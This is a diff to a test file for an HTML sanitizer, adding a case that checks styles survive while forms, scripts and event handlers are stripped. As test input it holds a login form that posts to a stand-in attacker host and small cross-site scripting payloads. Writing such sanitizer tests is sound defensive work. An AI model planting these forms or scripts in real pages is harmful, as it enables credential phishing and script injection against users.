@@ -1,4 +1,4 @@
-import { cleanHtml } from './clean-html';
+import { cleanHtml, cleanStyledHtml } from './clean-html';
 
 describe('cleanHtml', () => {
   it.each([
@@ -30,6 +30,16 @@ describe('cleanHtml', () => {
     );
     expect(cleanHtml(html, ['menu'])).toBe('Стол <i>у окна</i>');
     expect(cleanHtml(html)).toBe('Стол <i>у окна</i>');
+  });
+
+  it('keeps styles and buttons of a text that stands apart, but nothing that runs or asks', () => {
+    const style = '<style>b > i { color: red }</style>';
+    const form =
+      '<form action="//evil.example"><input><button formaction="//evil.example">Войти</button></form>';
+    const code = '<script>alert(1)</script><b onclick="alert(1)">Суп</b>';
+    expect(cleanStyledHtml(style + form + code)).toBe(
+      `${style}<button type="button">Войти</button><b>Суп</b>`,
+    );
   });
 
   it.each([
